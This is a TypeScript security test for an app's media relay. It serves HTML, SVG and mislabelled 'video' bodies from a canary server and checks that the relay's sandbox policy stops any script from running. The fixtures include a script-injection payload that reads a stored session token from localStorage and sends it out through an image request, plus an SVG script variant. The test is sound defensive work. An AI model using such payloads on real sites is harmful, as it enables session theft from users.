/*
 * Serves three script-carrying bodies from a canary server, opens each through the host's relay in
 * a Chromium tab, and checks that no script ran. The evidence is the canary's own request list:
 * the relay's fetch of the path is expected there and nothing else, since a script that ran would
 * ask for `/ran`. One canary serves all the cases, so each resets it once its checks have passed.
 */
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { startCanaryServer, type CanaryServer } from '../standins/fault-server/canary-server.js';
import { appAndChromium, newPhonePage } from './harness.js';

const env = appAndChromium();
let canary: CanaryServer;

beforeAll(async () => {
  canary = await startCanaryServer();
});
afterAll(() => canary?.close());

// A page that, run on the host's origin, sends the stored session token to the stream server.
const stealing = (origin: string) =>
  `<script>new Image().src = ${JSON.stringify(origin)} + '/ran?' + encodeURIComponent(localStorage.getItem('kavimira.sessionToken'))</script>`;

describe('relayed answers in a tab', () => {
  test.each([
    ['an HTML page', 'text/html', (o: string) => `<!doctype html>${stealing(o)}`],
    [
      'an SVG picture',
      'image/svg+xml',
      (o: string) =>
        `<svg xmlns="http://www.w3.org/2000/svg"><script>new Image().src = ${JSON.stringify(o)} + '/ran?svg'</script></svg>`,
    ],
    ['a page that calls itself a video', 'video/mp4', (o: string) => `<!doctype html>${stealing(o)}`],
  ])('%s opened from the relay runs no script on the host', async (name, type, body) => {
    // The case name becomes the path, so 'an HTML page' is served at `/an-HTML-page.ts`.
    const path = `/${name.replace(/\W+/g, '-')}.ts`;
    canary.answer(path, { headers: { 'content-type': type }, body: body(canary.url) });
    const relay = env.app.host.ctx.services.relay;
    const opened = relay.open(
      {
        sources: [
          {
            name: 'Server 1',
            url: canary.url + path,
            fallbackUrl: '',
            quality: '720p',
            isHls: false,
            language: 'Hindi',
            languages: [],
            scraper: 'test',
            referer: '',
          },
        ],
        subtitles: [],
      },
      {},
    );
    const { page, context } = await newPhonePage(env.chrome.browser);
    try {
      // The page holds the token, as the app does once opened.
      await page.goto(`${env.app.url}/`);
      // Pages of one context and origin share this storage, so a script running on the host's
      // origin in the next tab could read the token.
      await page.evaluate((token) => localStorage.setItem('kavimira.sessionToken', token), env.app.token);
      const tab = await context.newPage();
      // The wait is set up before the navigation, because a response that came earlier would be
      // missed.
      const answered = tab.waitForResponse((r) => r.url().includes('/relay/'));
      // A download ends the navigation with an error; a rendered answer loads.
      await tab.goto(env.app.url + opened.result.sources[0]!.url).catch(() => undefined);
      const res = await answered;
      expect(res.headers()['content-security-policy']).toBe("sandbox; default-src 'none'");
      // A script that did run gets half a second to reach the canary before the list is read.
      await tab.waitForTimeout(500);
      expect(canary.requests.map((r) => r.url)).toEqual([path]);
      canary.reset();
    } finally {
      await context.close();
    }
  });
});
